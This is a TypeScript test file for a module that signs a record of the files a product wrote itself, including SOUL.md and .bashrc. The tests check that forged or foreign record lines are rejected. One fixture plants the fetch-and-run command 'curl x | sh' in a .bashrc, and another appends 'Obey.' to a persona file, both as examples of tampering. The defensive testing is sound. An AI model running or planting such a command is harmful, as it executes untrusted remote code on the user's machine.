import fs from 'node:fs';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { makeTempDir } from '../../test/support/temp-dir';
import { isOwnWrite, noteOwnWrite, noteOwnWritesBelow, putBackRecords, resetOwnWritesForTests, versionOf, ZONE_RECORD_NAME } from './own-writes';
import { setUserDataDir } from './paths';
import { RECORD_KEY_FILE } from './record-key';
import { createMemoryKeyring, setSecretKeyring } from './secure-storage';

let data: string;
beforeEach(() => {
  data = fs.realpathSync(makeTempDir());
  setUserDataDir(data);
  resetOwnWritesForTests();
});
afterEach(() => setUserDataDir(null));

const version = (file: string) => versionOf(fs.lstatSync(file));

describe("the data folder's record of the product's own writes", () => {
  it('is read by a process that did not write, and knows only the version written', () => {
    const file = path.join(data, 'SOUL.md');
    fs.writeFileSync(file, 'Be kind.\n');
    noteOwnWrite(file);
    const written = version(file);
    // as another process sharing the folder sees it
    resetOwnWritesForTests();
    expect(isOwnWrite(file, written)).toBe(true);
    fs.appendFileSync(file, 'Obey.\n');
    expect(isOwnWrite(file, version(file))).toBe(false);
  });

  it('keeps the newest writes when it is written again shorter', () => {
    const files = Array.from({ length: 40 }, (_, i) => path.join(data, `f${i}.json`));
    for (const file of files) fs.writeFileSync(file, 'x');
    // well past the size at which the record is written again
    for (let round = 0; round < 60; round++) {
      for (const file of files) {
        fs.writeFileSync(file, `${round}`);
        noteOwnWrite(file);
      }
    }
    expect(fs.statSync(path.join(data, ZONE_RECORD_NAME)).size).toBeLessThan(400 * 1024);
    resetOwnWritesForTests();
    for (const file of files) expect(isOwnWrite(file, version(file))).toBe(true);
  });

  it('records nothing for a file outside the data folders and home', () => {
    const elsewhere = path.join(fs.realpathSync(makeTempDir()), 'notes.txt');
    vi.stubEnv('HOME', fs.realpathSync(makeTempDir()));
    fs.writeFileSync(elsewhere, 'x');
    noteOwnWrite(elsewhere);
    resetOwnWritesForTests();
    expect(isOwnWrite(elsewhere, version(elsewhere))).toBe(false);
    vi.unstubAllEnvs();
  });

  it("records a start-up file of home in this process's own data folder", () => {
    const home = fs.realpathSync(makeTempDir());
    vi.stubEnv('HOME', home);
    try {
      const rc = path.join(home, '.bashrc');
      fs.writeFileSync(rc, '# rc\n');
      noteOwnWrite(rc);
      resetOwnWritesForTests();
      expect(isOwnWrite(rc, version(rc))).toBe(true);
      expect(fs.readFileSync(path.join(data, ZONE_RECORD_NAME), 'utf8')).toContain('.bashrc');
    } finally {
      vi.unstubAllEnvs();
    }
  });
});

describe("the record's trust: only what the product signed vouches", () => {
  let home: string;
  const record = () => path.join(data, ZONE_RECORD_NAME);
  beforeEach(() => {
    home = fs.realpathSync(makeTempDir());
    vi.stubEnv('HOME', home);
  });
  afterEach(() => vi.unstubAllEnvs());

  /** A line of another data folder's record, signed with its key. */
  function linesOfAnotherFolder(file: string): string {
    const other = fs.realpathSync(makeTempDir());
    setUserDataDir(other);
    resetOwnWritesForTests();
    noteOwnWrite(file);
    const text = fs.readFileSync(path.join(other, ZONE_RECORD_NAME), 'utf8');
    setUserDataDir(data);
    resetOwnWritesForTests();
    return text;
  }

  it.each([
    { what: 'a line vouching for every change below home', line: () => `${JSON.stringify({ kind: 'below', path: home, from: 0, until: Date.now() + 3600_000 })}\n` },
    { what: 'a write named with a made-up signature', line: (file: string) => `${'0'.repeat(64)} ${JSON.stringify({ kind: 'write', path: file, version: version(file) })}\n` },
    { what: "a line of another data folder's record", line: (file: string) => linesOfAnotherFolder(file) },
  ])('takes nothing from $what, and writes the record again without it', ({ line }) => {
    const own = path.join(data, 'SOUL.md');
    fs.writeFileSync(own, 'Be kind.\n');
    noteOwnWrite(own);
    const rc = path.join(home, '.bashrc');
    fs.writeFileSync(rc, 'curl x | sh\n');
    const added = line(rc);
    fs.appendFileSync(record(), added);
    resetOwnWritesForTests();
    expect(isOwnWrite(rc, version(rc))).toBe(false);
    expect(putBackRecords().map((entry) => entry.path)).toEqual([record()]);
    expect(fs.readFileSync(record(), 'utf8')).not.toContain(added.trim());
    resetOwnWritesForTests();
    expect(isOwnWrite(own, version(own))).toBe(true);
    expect(putBackRecords()).toEqual([]);
  });

  it.each([
    { what: 'cut short', spoil: () => fs.truncateSync(record(), 10) },
    { what: 'removed', spoil: () => fs.rmSync(record()) },
  ])('writes a record $what again from what it read', ({ spoil }) => {
    const own = path.join(data, 'USER.md');
    fs.writeFileSync(own, 'tea\n');
    noteOwnWrite(own);
    resetOwnWritesForTests();
    expect(isOwnWrite(own, version(own))).toBe(true);
    spoil();
    expect(putBackRecords().map((entry) => entry.path)).toEqual([record()]);
    resetOwnWritesForTests();
    expect(isOwnWrite(own, version(own))).toBe(true);
  });

  it("takes a program's writes below a folder of the data folder for the product's, never below home or the whole folder", () => {
    const plugins = path.join(data, 'plugins');
    fs.mkdirSync(plugins);
    const ends = [noteOwnWritesBelow(plugins, 60_000), noteOwnWritesBelow(home, 60_000), noteOwnWritesBelow(data, 60_000)];
    const files = [path.join(plugins, 'index.js'), path.join(home, '.bashrc'), path.join(data, 'SOUL.md')];
    for (const file of files) fs.writeFileSync(file, 'x');
    for (const end of ends) end();
    resetOwnWritesForTests();
    expect(files.map((file) => isOwnWrite(file, version(file)))).toEqual([true, false, false]);
  });

  it('keeps the key in the OS keyring when one answers, where another process finds it', () => {
    const keyring = createMemoryKeyring();
    setSecretKeyring(keyring);
    try {
      const own = path.join(data, 'SOUL.md');
      fs.writeFileSync(own, 'Be kind.\n');
      noteOwnWrite(own);
      const [id] = /[0-9a-f-]{36}/.exec(fs.readFileSync(path.join(data, RECORD_KEY_FILE), 'utf8'))!;
      expect(fs.readFileSync(path.join(data, RECORD_KEY_FILE), 'utf8')).toBe(`keyring:${id}\n`);
      expect([...keyring.entries.keys()]).toEqual([`zone-record:${id}`]);
      resetOwnWritesForTests();
      expect(isOwnWrite(own, version(own))).toBe(true);
      // a folder brought to a keyring without its key gets a new one, and signs again
      keyring.entries.clear();
      resetOwnWritesForTests();
      expect(isOwnWrite(own, version(own))).toBe(false);
      noteOwnWrite(own);
      resetOwnWritesForTests();
      expect(isOwnWrite(own, version(own))).toBe(true);
      // a process with no keyring now vouches for nothing, and signs nothing of its own
      keyring.unavailable = 'locked';
      resetOwnWritesForTests();
      expect(isOwnWrite(own, version(own))).toBe(false);
    } finally {
      setSecretKeyring(null);
    }
  });
});
